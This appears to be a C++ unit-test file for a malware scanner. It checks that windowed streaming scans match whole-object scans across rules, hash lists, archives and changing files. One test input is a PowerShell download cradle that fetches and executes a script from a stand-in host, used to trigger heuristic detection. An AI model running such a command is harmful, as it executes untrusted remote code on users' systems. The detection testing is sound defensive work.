// An object held only as far as the scan window, with the digests of the whole taken as the
// rest streamed past, gets the report a scan of the whole object gives. These tests hold
// scan_head to scan_bytes over real databases compiled from rules and hash lists, field by
// field, and pin what only a streamed object can meet: an MD5 that was not computed.
#include <filesystem>
#include <functional>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "kavex/compile.hpp"
#include "kavex/files.hpp"
#include "kavex/filetype.hpp"
#include "kavex/rules.hpp"
#include "kavex/scan.hpp"
#include "kavex/testkit.hpp"

#include "scan/steps.hpp"
#include "support/compiled_db.hpp"
#include "support/test_support.hpp"

namespace kavex::scan {
namespace {

using detail::ScanSteps;
using verdict::Attestation;
using verdict::Verdict;

constexpr std::uint64_t WINDOW = 4096;

constexpr std::string_view RULES = R"(
rule Stream.Marker {
  meta:
    confidence = high
  strings:
    $a = "KAVEX-STREAM-MARKER"
  condition:
    $a
}
rule Stream.Sized { strings: $a = "SIZED-MARK" condition: $a and filesize > 9000 }
rule Stream.Twice { strings: $a = "TWICE-MARK" condition: #a == 2 }
)";
constexpr std::string_view MARKER = "KAVEX-STREAM-MARKER";

namespace fs = std::filesystem;
using testing::build;
using testing::TempDir;
using testing::TestDb;
using testing::write_file;

compile::CompileInput with_rules() {
  compile::CompileInput in;
  auto parsed = rules::parse(RULES);
  EXPECT_TRUE(parsed.has_value()) << (parsed ? "" : parsed.error().to_string());
  if (parsed) in.rules = std::move(*parsed);
  return in;
}

// `size` bytes of printable filler with `pieces` written at their offsets.
std::string text_of(std::size_t size,
                    std::vector<std::pair<std::size_t, std::string_view>> pieces) {
  std::string s(size, '.');
  for (std::size_t i = 0; i < s.size(); i += 64) s[i] = '\n';
  for (const auto& [at, piece] : pieces) s.replace(at, piece.size(), piece);
  s.resize(size);
  return s;
}

// Bytes no rule, list or heuristic cares about.
std::string noise(std::size_t size) {
  std::string s(size, '\0');
  for (std::size_t i = 0; i < s.size(); ++i) s[i] = static_cast<char>((i * 7919 + i / 251) % 256);
  return s;
}

// Records every question it is asked and vouches for nothing.
class RecordingHook : public TrustHook {
 public:
  explicit RecordingHook(std::vector<std::string>& asked) : asked_(asked) {}
  Attestation call(std::string_view path) const override {
    asked_.emplace_back(path);
    return Attestation::Unattested;
  }

 private:
  std::vector<std::string>& asked_;
};

void expect_same(const FileReport& streamed, const FileReport& whole) {
  EXPECT_EQ(streamed.path, whole.path);
  EXPECT_EQ(streamed.detection.name, whole.detection.name);
  EXPECT_EQ(streamed.detection.reasons, whole.detection.reasons);
  EXPECT_EQ(streamed.detection.contested, whole.detection.contested);
  EXPECT_EQ(streamed.detection.suspected_false_positive, whole.detection.suspected_false_positive);
  EXPECT_EQ(streamed.detection.verdict, whole.detection.verdict);
  EXPECT_EQ(streamed.detection.action, whole.detection.action);
  EXPECT_EQ(streamed.detection.authority, whole.detection.authority);
  EXPECT_EQ(streamed.notes, whole.notes);
  EXPECT_EQ(streamed.size, whole.size);
  EXPECT_EQ(streamed.sha256, whole.sha256);
  EXPECT_EQ(streamed.scanned_len, whole.scanned_len);
  EXPECT_EQ(streamed.file_type, whole.file_type);
  ASSERT_EQ(streamed.children.size(), whole.children.size());
  for (std::size_t i = 0; i < whole.children.size(); ++i) {
    expect_same(streamed.children[i], whole.children[i]);
  }
}

// The digests a streaming reader takes of `data`: the MD5 only when the scanner wants it
// for the size the object was opened with.
ObjectDigests streamed_digests(Scanner& scanner, ByteView data, std::uint64_t size_at_open) {
  ObjectDigests d;
  d.sha256 = *sha256(data);
  if (ScanSteps::wants_md5(scanner, size_at_open)) d.md5 = *md5(data);
  d.size = data.size();
  return d;
}

TEST(ScanHead, AnswersAsTheWholeObjectScan) {
  const std::string zip_member = text_of(6000, {{5000, MARKER}});
  const testkit::ZipSampleEntry zip_entries[] = {{"inner.txt", as_bytes(zip_member), false}};
  const Bytes zip = *testkit::build_zip(zip_entries);
  const std::string cradle =
      "powershell\nIEX (New-Object Net.WebClient).DownloadString('http://example.test/a.ps1')\n";
  const std::string many = [] {
    std::string s;
    for (int i = 0; i < 12; ++i) s += "TWICE-MARK ";
    return s;
  }();

  using Lists = std::function<void(compile::CompileInput&, ByteView)>;
  const Lists none = [](compile::CompileInput&, ByteView) {};
  struct Case {
    std::string_view name;
    std::string data;
    Lists lists;
    std::string_view expect;  // the detection's name; empty: CLEAN
    bool archives = true;
    bool trust_known_good = true;
  };
  const std::vector<Case> cases = {
      {"marker inside the window", text_of(10000, {{1000, MARKER}}), none, "Stream.Marker"},
      {"marker only past the window", text_of(10000, {{5000, MARKER}}), none, ""},
      {"marker across the window's end", text_of(10000, {{WINDOW - 5, MARKER}}), none, ""},
      {"filesize is the whole object's", text_of(9500, {{10, "SIZED-MARK"}}), none, "Stream.Sized"},
      {"hits are counted in the window only",
       text_of(9000, {{100, "TWICE-MARK"}, {300, "TWICE-MARK"}, {6000, "TWICE-MARK"}}), none,
       "Stream.Twice"},
      {"atom-hit budget reached", many + text_of(8000, {}), none, ""},
      {"sha listed for any size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_hashes.push_back({*sha256(d), 0, "Sha.Any"});
       },
       "Sha.Any"},
      {"sha listed for its size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_hashes.push_back({*sha256(d), d.size(), "Sha.Sized"});
       },
       "Sha.Sized"},
      {"sha listed for another size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_hashes.push_back({*sha256(d), d.size() + 1, "Sha.Other"});
       },
       ""},
      {"md5 listed for any size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_md5.push_back({*md5(d), 0, "Md5.Any"});
       },
       "Md5.Any"},
      {"md5 listed for its size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_md5.push_back({*md5(d), d.size(), "Md5.Sized"});
       },
       "Md5.Sized"},
      {"md5 listed for another size", noise(20000),
       [](compile::CompileInput& in, ByteView d) {
         in.bad_md5.push_back({*md5(d), d.size() - 1, "Md5.Other"});
       },
       ""},
      {"known good", text_of(10000, {{10, MARKER}}),
       [](compile::CompileInput& in, ByteView d) {
         in.good_hashes.push_back({*sha256(d), "G"});
       },
       ""},
      {"known good, paranoid", text_of(10000, {{10, MARKER}}),
       [](compile::CompileInput& in, ByteView d) {
         in.good_hashes.push_back({*sha256(d), "G"});
       },
       "Stream.Marker", true, false},
      {"zip with archives off", std::string(as_text(zip)), none, "", false},
      {"tail empty: exactly the window", text_of(WINDOW, {{WINDOW - MARKER.size(), MARKER}}), none,
       "Stream.Marker"},
      {"one byte past the window", text_of(WINDOW + 1, {{WINDOW - MARKER.size(), MARKER}}), none,
       "Stream.Marker"},
      {"script tripping the heuristics", cradle + text_of(8000, {}), none, "heuristic"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const ByteView data = as_bytes(c.data);
    ASSERT_GE(data.size(), WINDOW);
    compile::CompileInput in = with_rules();
    c.lists(in, data);
    auto t = build(std::move(in));
    ASSERT_TRUE(t->db);
    std::vector<std::string> asked;
    Scanner scanner = Scanner(*t->db).with_trust_hook(std::make_unique<RecordingHook>(asked));
    scanner.scan_window = WINDOW;
    scanner.atom_hit_budget = 5;
    scanner.archives = c.archives;
    scanner.trust_known_good = c.trust_known_good;

    const FileReport whole = scanner.scan_bytes(data, "obj", Attestation::Unattested);
    const std::vector<std::string> asked_whole = std::exchange(asked, {});
    EXPECT_FALSE(ScanSteps::needs_whole_object(scanner, whole.file_type));
    const FileReport streamed = ScanSteps::scan_head(scanner, data.first(WINDOW),
                                                     streamed_digests(scanner, data, data.size()),
                                                     "obj", Attestation::Unattested);
    expect_same(streamed, whole);
    EXPECT_EQ(asked, asked_whole);

    // The case tests what it is named after.
    if (c.expect.empty()) {
      EXPECT_EQ(whole.detection.verdict, Verdict::Clean);
    } else if (c.expect == "heuristic") {
      EXPECT_EQ(whole.detection.verdict, Verdict::Suspicious);
      EXPECT_EQ(whole.detection.authority, verdict::Authority::Heuristic);
    } else {
      EXPECT_EQ(whole.detection.name, c.expect);
    }
  }
}

// Only a PE image, and an archive when archives are opened, need more than the window;
// the MD5 is wanted only for a size an MD5 entry can match.
TEST(ScanHead, WholeObjectAndMd5AreAskedForOnlyWhereTheyCount) {
  compile::CompileInput in;
  in.bad_md5.push_back({*md5(as_bytes("x")), 5000, "Md5.Sized"});
  auto sized = build(std::move(in));
  Scanner scanner(*sized->db);
  for (const std::uint32_t t :
       {FileType::Pe, FileType::Pe | FileType::Zip, FileType::Zip, FileType::Gzip, FileType::Tar,
        FileType::Cab, FileType::Rar, FileType::SevenZip}) {
    SCOPED_TRACE(t);
    scanner.archives = true;
    EXPECT_TRUE(ScanSteps::needs_whole_object(scanner, t));
    scanner.archives = false;
    EXPECT_EQ(ScanSteps::needs_whole_object(scanner, t), (t & FileType::Pe) != 0);
  }
  for (const std::uint32_t t :
       {FileType::Unknown, FileType::Text, FileType::Text | FileType::Script, FileType::Elf}) {
    SCOPED_TRACE(t);
    scanner.archives = true;
    EXPECT_FALSE(ScanSteps::needs_whole_object(scanner, t));
  }
  EXPECT_TRUE(ScanSteps::wants_md5(scanner, 5000));

  compile::CompileInput unsized_in;
  unsized_in.bad_md5.push_back({*md5(as_bytes("x")), 0, "Md5.Any"});
  auto unsized = build(std::move(unsized_in));
  Scanner any(*unsized->db);
  EXPECT_TRUE(ScanSteps::wants_md5(any, 1));
  EXPECT_TRUE(ScanSteps::wants_md5(any, 5000));

  auto no_md5 = build(with_rules());
  Scanner without(*no_md5->db);
  EXPECT_FALSE(ScanSteps::wants_md5(without, 5000));
}

// A streamed object whose MD5 was not computed (its size at the open could match no MD5
// entry) but whose hashed size could match one: the MD5 list is not consulted, and the
// node says so rather than passing for checked. Held whole, the MD5 is computed from it.
TEST(ScanHead, Md5NotComputedForTheHashedSizeIsNotedNotGuessed) {
  const std::string data = noise(10000);
  const ByteView bytes = as_bytes(data);
  compile::CompileInput in;
  in.bad_md5.push_back({*md5(bytes), bytes.size(), "Md5.Sized"});
  auto t = build(std::move(in));
  Scanner scanner(*t->db);
  scanner.scan_window = WINDOW;
  const std::string window_note = "content scan limited to the first 4096 of 10000 bytes";

  const ObjectDigests with_md5{*sha256(bytes), *md5(bytes), bytes.size()};
  FileReport r =
      ScanSteps::scan_head(scanner, bytes.first(WINDOW), with_md5, "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.name, "Md5.Sized");
  EXPECT_TRUE(r.notes.empty());

  const ObjectDigests without_md5{*sha256(bytes), std::nullopt, bytes.size()};
  r = ScanSteps::scan_head(scanner, bytes.first(WINDOW), without_md5, "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.notes, (std::vector<std::string>{std::string(NOTE_MD5_NOT_CHECKED), window_note}));
  EXPECT_EQ(r.scanned_len, WINDOW);

  // All of it held: the digest is computed from the bytes.
  scanner.scan_window = bytes.size();
  r = ScanSteps::scan_head(scanner, bytes, without_md5, "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.name, "Md5.Sized");
  EXPECT_TRUE(r.notes.empty());

  // Only hashed, over the size limit.
  scanner.max_size = 100;
  r = ScanSteps::scan_digests(scanner, without_md5, bytes.first(filetype::SNIFF_LEN), "f",
                              Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.notes, (std::vector<std::string>{
                         std::string(NOTE_MD5_NOT_CHECKED),
                         "file is 10000 bytes, over the 100 byte content-scan limit; only its "
                         "hash was checked"}));
  r = ScanSteps::scan_digests(scanner, with_md5, bytes.first(filetype::SNIFF_LEN), "f",
                              Attestation::Unattested);
  EXPECT_EQ(r.detection.name, "Md5.Sized");

  // A size no MD5 entry can match needs no MD5 and gets no note.
  const std::string other = noise(12000);
  const ObjectDigests other_digests{*sha256(as_bytes(other)), std::nullopt, other.size()};
  ASSERT_FALSE(ScanSteps::wants_md5(scanner, other.size()));
  scanner.scan_window = WINDOW;
  scanner.max_size = DEFAULT_MAX_SIZE;
  r = ScanSteps::scan_head(scanner, as_bytes(other).first(WINDOW), other_digests, "f",
                           Attestation::Unattested);
  EXPECT_EQ(r.notes,
            std::vector<std::string>{"content scan limited to the first 4096 of 12000 bytes"});
}

// A file changes between its open and its read, under a window of 4 KiB: what was read,
// never more than the size at the open plus the probe, is what is scanned and hashed, as a
// whole read of those bytes would scan it. A file that grew past the probe says it was read
// only in part, and so does one that shrank; an MD5 its size at the open did not call for
// is not pretended checked.
TEST(ScanFile, FileThatChangesWhileItIsReadIsExaminedAsFarAsRead) {
  constexpr std::uint64_t window = 4096;
  constexpr std::size_t size = 20000;
  const std::string grown_text = [] {
    std::string s(size + 3 * files::READ_PROBE_BYTES, '.');
    for (std::size_t i = 0; i < s.size(); i += 80) s[i] = '\n';
    s.replace(100, MARKER.size(), MARKER);
    return s;
  }();
  const std::string pad(size, 'z');
  const testkit::ZipSampleEntry entries[] = {{"pad.txt", as_bytes(pad), false},
                                             {"marker.txt", as_bytes(MARKER), false}};
  const Bytes zip_bytes = *testkit::build_zip(entries);
  const std::string zip(as_text(zip_bytes));
  const std::string zip_grown = zip + std::string(3 * files::READ_PROBE_BYTES, 'g');

  // The MD5 list names the grown text as far as a read takes it, at that size only.
  const std::size_t read_len = size + files::READ_PROBE_BYTES;
  compile::CompileInput in = with_rules();
  in.bad_md5.push_back({*md5(as_bytes(grown_text).first(read_len)), read_len, "Grown.Md5"});
  Result<compile::CompileOutput> image = compile::compile(std::move(in));
  ASSERT_TRUE(image) << image.error().to_string();
  Result<db::Database> database = db::Database::parse(image->bytes);
  ASSERT_TRUE(database);

  struct Case {
    std::string_view name;
    std::string content;  // the file, of which the first `open_size` bytes exist at the open
    std::size_t open_size;
    std::size_t expect_size;  // bytes read and scanned
    std::vector<std::string> expect_notes;
    std::string_view expect_name;
    std::size_t later_size = std::string::npos;  // how much of `content` is there after it
  };
  const std::string window_note = "content scan limited to the first 4096 of ";
  const std::string grew(NOTE_GREW_WHILE_READ);
  const std::string shrank(NOTE_SHRANK_WHILE_READ);
  const std::string md5_unchecked(NOTE_MD5_NOT_CHECKED);
  const std::vector<Case> cases = {
      {"text, unchanged",
       grown_text.substr(0, size),
       size,
       size,
       {window_note + "20000 bytes"},
       "Stream.Marker"},
      {"text grew within the probe",
       grown_text.substr(0, size + 10),
       size,
       size + 10,
       {window_note + "20010 bytes"},
       "Stream.Marker"},
      {"text grew past the probe",
       grown_text,
       size,
       read_len,
       {md5_unchecked, window_note + std::to_string(read_len) + " bytes", grew},
       "Stream.Marker"},
      {"text shorter than the window is opened",
       grown_text.substr(0, 5000),
       size,
       5000,
       {window_note + "5000 bytes"},
       "Stream.Marker"},
      {"text within the window", grown_text.substr(0, 3000), size, 3000, {}, "Stream.Marker"},
      {"text shrank past the window",
       grown_text,
       size,
       5000,
       {window_note + "5000 bytes", shrank},
       "Stream.Marker",
       5000},
      {"text shrank into the window", grown_text, size, 3000, {shrank}, "Stream.Marker", 3000},
      {"text within the window shrank", grown_text, 3000, 1000, {shrank}, "Stream.Marker", 1000},
      {"zip grew past the probe",
       zip_grown,
       zip.size(),
       zip.size() + files::READ_PROBE_BYTES,
       {window_note + std::to_string(zip.size() + files::READ_PROBE_BYTES) + " bytes", grew},
       ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir tmp;
    const fs::path path = tmp / "changing";
    write_file(path, c.content.substr(0, c.open_size));
    Result<files::RegularFile> file = files::RegularFile::open(path.string());
    ASSERT_TRUE(file);
    const std::string later = c.content.substr(0, c.later_size);
    write_file(path, later);

    Scanner scanner(*database);
    scanner.scan_window = window;
    ASSERT_FALSE(ScanSteps::wants_md5(scanner, size));
    files::ReadBuffer content;
    Result<FileReport> report = scanner.scan_file(*file, content, "changing");
    ASSERT_TRUE(report) << report.error().to_string();
    const ByteView read = as_bytes(later).first(c.expect_size);
    EXPECT_EQ(file->bytes_read(), c.expect_size + (c.expect_size < later.size() ? 1 : 0));
    EXPECT_EQ(report->size, c.expect_size);
    EXPECT_EQ(report->sha256, *sha256(read));
    EXPECT_EQ(report->notes, c.expect_notes);
    if (c.expect_name.empty()) {
      // The zip: its marker member lies past the window, so only a whole read finds it.
      ASSERT_EQ(report->children.size(), 2u);
      EXPECT_EQ(report->children[1].detection.name, "Stream.Marker");
    } else {
      EXPECT_EQ(report->detection.name, c.expect_name);
    }
  }
}

// A file over both the size limit and the hash bound is not read past its type: its report
// names its size and the bound, and it is not clean by examination. One at the bound is
// still hashed and looked up.
TEST(ScanFile, FilePastTheHashBoundIsNotHashed) {
  const std::string text = text_of(20000, {{100, MARKER}});
  compile::CompileInput in = with_rules();
  in.bad_hashes.push_back({*sha256(as_bytes(text)), text.size(), "Listed.Sha"});
  Result<compile::CompileOutput> image = compile::compile(std::move(in));
  ASSERT_TRUE(image) << image.error().to_string();
  Result<db::Database> database = db::Database::parse(image->bytes);
  ASSERT_TRUE(database);
  TempDir tmp;
  write_file(tmp / "big", text);

  struct Case {
    std::string_view name;
    std::uint64_t max_hash_size;
    std::vector<std::string> expect_notes;
    std::string_view expect_name;
  };
  const std::vector<Case> cases = {
      {"at the bound", 20000, {}, "Listed.Sha"},
      {"past the bound",
       19999,
       {"file is 20000 bytes, over the 19999 byte hash limit; not examined"},
       ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Scanner scanner(*database);
    scanner.max_size = 100;
    scanner.max_hash_size = c.max_hash_size;
    Result<files::RegularFile> file = files::RegularFile::open((tmp / "big").string());
    ASSERT_TRUE(file);
    files::ReadBuffer content;
    Result<FileReport> report = scanner.scan_file(*file, content, "big");
    ASSERT_TRUE(report) << report.error().to_string();
    EXPECT_EQ(report->size, text.size());
    EXPECT_EQ(report->detection.name, c.expect_name);
    EXPECT_EQ(report->file_type, filetype::sniff(as_bytes(text)));
    if (c.expect_name.empty()) {
      EXPECT_EQ(report->notes, c.expect_notes);
      EXPECT_LE(file->bytes_read(), filetype::SNIFF_LEN);
    }
  }
}

}  // namespace
}  // namespace kavex::scan
